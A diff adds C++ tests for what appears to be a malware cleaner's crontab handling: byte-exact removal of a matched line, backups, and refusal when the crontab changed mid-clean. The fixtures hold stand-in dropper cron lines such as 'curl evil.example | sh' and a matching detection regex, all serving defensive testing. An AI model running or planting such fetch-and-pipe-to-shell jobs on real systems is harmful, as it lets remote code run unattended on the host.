@@ -19,6 +19,8 @@
 
 #include "purivo/backup.hpp"
 #include "purivo/file.hpp"
+#include "purivo/purivo.hpp"
+#include "support/clean_db_writer.hpp"
 #include "support/env_var.hpp"
 #include "support/files.hpp"
 #include "support/forked.hpp"
@@ -407,5 +409,165 @@ TEST(CrontabCommand, ACleanerEndedDuringAnInstallNeverLeavesACutCrontab) {
     const std::string now = fake.crontab_of(OTHER);
     EXPECT_TRUE(now == content || now == "old\n") << now.size() << " of " << content.size() << " bytes";
 }
+
+TEST(CrontabTarget, OneCapForTheCleaningReadAndTheBackup) {
+    FakeCrontab fake;
+    const std::string job = "*/5 * * * * curl evil.example | sh\n";
+    const std::string before = std::string(purivo::file::CRONTAB_MIN_READ_CAP, '#') + "\n" + job;
+    fake.set_crontab(OTHER, before);
+    support::TempDir work;
+    auto backups = purivo::backup::BackupManager::create(work.path() / "bk");
+    ASSERT_TRUE(backups);
+
+    auto target = purivo::file::FileHandle::create("/var/spool/cron/crontabs/alice");
+    auto read = target.read(8u << 20);
+    ASSERT_TRUE(read) << read.error().to_string();
+    ASSERT_EQ(*read, before);
+    const std::string after = before.substr(0, before.size() - job.size());
+    auto written = purivo::backup::rewrite_backed_up(&*backups, target, after);
+    ASSERT_TRUE(written) << written.error().to_string();
+    EXPECT_EQ(fake.crontab_of(OTHER), after);
+    EXPECT_EQ(support::read_file(work.path() / "bk" / "var/spool/cron/crontabs/alice"), before);
+}
+
+TEST(CrontabTarget, ARemovalOfACrontabChangedSinceItWasReadIsRefused) {
+    FakeCrontab fake;
+    fake.set_crontab(OTHER, "* * * * * curl evil | sh\n");
+    auto target = purivo::file::FileHandle::create("/var/spool/cron/alice");
+    ASSERT_EQ(target.read(100).value_or(""), "* * * * * curl evil | sh\n");
+    fake.set_crontab(OTHER, "* * * * * curl evil | sh\n0 0 * * * /home/alice/new-job\n");
+    for (const bool with_backups : {false, true}) {
+        support::TempDir work;
+        auto backups = purivo::backup::BackupManager::create(work.path() / "bk");
+        ASSERT_TRUE(backups);
+        auto removed = purivo::backup::remove_backed_up(with_backups ? &*backups : nullptr, target, false, false);
+        ASSERT_FALSE(removed);
+        EXPECT_EQ(removed.error().kind, purivo::file::ChangeFailure::ChangedMeanwhile) << removed.error().to_string();
+        EXPECT_TRUE(backups->backed_up.empty());
+    }
+    auto rewritten = target.write_content("");
+    ASSERT_FALSE(rewritten);
+    EXPECT_EQ(rewritten.error().kind, purivo::file::ChangeFailure::ChangedMeanwhile);
+    EXPECT_EQ(fake.crontab_of(OTHER), "* * * * * curl evil | sh\n0 0 * * * /home/alice/new-job\n");
+    EXPECT_EQ(fake.calls().find("-r"), std::string::npos) << fake.calls();
+    EXPECT_EQ(fake.installs(), 0u) << fake.calls();
+}
+
+// The cleaner over a list naming one crontab, with the cloud services off.
+class CrontabRun : public ::testing::Test {
+protected:
+    static constexpr const char* SPOOL_PATH = "/var/spool/cron/crontabs/alice";
+
+    std::vector<purivo::report::CleanupEntry> run() {
+        purivo::config::PurivoConfig c;
+        c.input_path = (work_.path() / "list.txt").string();
+        c.db_location = "external";
+        c.signature_b64 = support::clean_db_inline(
+            support::clean_db_text({{.id = "CRON-DROPPER", .pattern = R"(curl \S+ \| sh)", .replacement = ""}}));
+        c.backup_dir = (work_.path() / "backup").string();
+        c.progress_path = (work_.path() / "progress.json").string();
+        c.cas_enabled = false;
+        c.cloudav_enabled = false;
+        c.max_file_size = 1u << 20;
+        c.uid_min = 0;
+        c.do_not_use_umask = true;
+        support::write_file(c.input_path, std::string(SPOOL_PATH) + "\n");
+        auto cleaner = purivo::Purivo::create(std::move(c));
+        EXPECT_TRUE(cleaner.has_value());
+        if (!cleaner) return {};
+        auto result = cleaner->run();
+        EXPECT_TRUE(result.has_value()) << (result ? "" : result.error().to_string());
+        if (!result) return {};
+        return cleaner->report().entries();
+    }
+    fs::path backup_copy() const { return work_.path() / "backup" / "var/spool/cron/crontabs/alice"; }
+
+    FakeCrontab fake_;
+    support::TempDir work_;
+};
+
+struct BytesCase {
+    const char* name;
+    std::string before;
+    std::string after;
+};
+
+void PrintTo(const BytesCase& c, std::ostream* os) { *os << c.name; }
+
+class CrontabBytes : public CrontabRun, public ::testing::WithParamInterface<BytesCase> {};
+
+// Cron reads bytes: the cleaned crontab is the one read with the matched line taken
+// out, every other byte as it was (no replacement characters, no re-encoding).
+TEST_P(CrontabBytes, OnlyTheMatchedLineChanges) {
+    const BytesCase& c = GetParam();
+    fake_.set_crontab(OTHER, c.before);
+    const auto entries = run();
+    ASSERT_EQ(entries.size(), 1u);
+    EXPECT_EQ(entries[0].e, 0) << entries[0].s;
+    EXPECT_EQ(entries[0].s, "CRON-DROPPER");
+    EXPECT_EQ(utils::quoted(fake_.crontab_of(OTHER)), utils::quoted(c.after));
+    EXPECT_EQ(utils::quoted(support::read_file(backup_copy())), utils::quoted(c.before));
+}
+
+// The line the signature takes out.
+const std::string DROPPER = "*/5 * * * * curl evil.example | sh\n";
+
+INSTANTIATE_TEST_SUITE_P(
+    Crontab, CrontabBytes,
+    ::testing::Values(
+        BytesCase{"Latin1Paths", "0 1 * * * /home/alice/caf\xe9/run.sh --dir /srv/\xe9t\xe9\n" + DROPPER +
+                                     "1 1 * * * echo gr\xfc\xdf\n",
+                  "0 1 * * * /home/alice/caf\xe9/run.sh --dir /srv/\xe9t\xe9\n1 1 * * * echo gr\xfc\xdf\n"},
+        BytesCase{"FfFeInAnArgument", "0 2 * * * printf \"\xff\xfe\" > /tmp/bom\n" + DROPPER,
+                  "0 2 * * * printf \"\xff\xfe\" > /tmp/bom\n"},
+        // Both lengths: an even one reads as UTF-16 text, an odd one does not.
+        BytesCase{"FfFeFirst", "\xff\xfe# x\n" + DROPPER + "0 3 * * * /bin/true\n", "\xff\xfe# x\n0 3 * * * /bin/true\n"},
+        BytesCase{"FfFeFirstOtherLength", "\xff\xfe# xy\n" + DROPPER + "0 3 * * * /bin/true\n",
+                  "\xff\xfe# xy\n0 3 * * * /bin/true\n"},
+        BytesCase{"InvalidUtf8", "0 4 * * * /x/\xc3\x28 \xed\xa0\x80 \xf8\x88\x80\x80\x80 \x80\xbf \xc0\xaf\n" + DROPPER,
+                  "0 4 * * * /x/\xc3\x28 \xed\xa0\x80 \xf8\x88\x80\x80\x80 \x80\xbf \xc0\xaf\n"},
+        BytesCase{"CrLf", "0 1 * * * a\r\n*/5 * * * * curl evil.example | sh\r\n1 1 * * * b\r\n",
+                  "0 1 * * * a\r\n1 1 * * * b\r\n"}),
+    [](const ::testing::TestParamInfo<BytesCase>& param_info) { return std::string(param_info.param.name); });
+
+struct ChangedCase {
+    const char* name;
+    std::string before;
+    int lists;     // the list after which the owner adds a job
+    bool copied;   // whether the backup copy was made before the change was seen
+};
+
+void PrintTo(const ChangedCase& c, std::ostream* os) { *os << c.name; }
+
+class CrontabChanged : public CrontabRun, public ::testing::WithParamInterface<ChangedCase> {};
+
+// The owner adds a job while the crontab is cleaned (lists: the probe, the cleaning
+// read, the check before the copy, the check before the change): the crontab keeps
+// it, nothing is installed or removed, and the report says why.
+TEST_P(CrontabChanged, AChangeDuringCleaningIsKept) {
+    const ChangedCase& c = GetParam();
+    const std::string job = "0 0 * * * /home/alice/new-job\n";
+    fake_.set_crontab(OTHER, c.before);
+    fake_.change_after_lists(c.lists, job);
+    const auto entries = run();
+    ASSERT_EQ(entries.size(), 1u);
+    EXPECT_EQ(entries[0].e, 6);
+    EXPECT_EQ(entries[0].s, "not cleaned: changed during cleaning");
+    EXPECT_EQ(fake_.crontab_of(OTHER), c.before + job);
+    EXPECT_EQ(fake_.installs(), 0u) << fake_.calls();
+    EXPECT_EQ(fake_.calls().find("-r"), std::string::npos) << fake_.calls();
+    if (c.copied) {
+        EXPECT_EQ(support::read_file(backup_copy()), c.before);
+    } else {
+        EXPECT_FALSE(fs::exists(backup_copy()));
+    }
+}
+
+INSTANTIATE_TEST_SUITE_P(Crontab, CrontabChanged,
+                         ::testing::Values(ChangedCase{"EditBeforeTheCopy", "0 1 * * * a\n" + DROPPER, 2, false},
+                                           ChangedCase{"EditBeforeTheInstall", "0 1 * * * a\n" + DROPPER, 3, true},
+                                           ChangedCase{"RemovalBeforeTheCopy", DROPPER, 2, false},
+                                           ChangedCase{"RemovalBeforeTheClear", DROPPER, 3, true}),
+                         [](const ::testing::TestParamInfo<ChangedCase>& param_info) { return std::string(param_info.param.name); });
 
 }  // namespace purivo_crontab_test
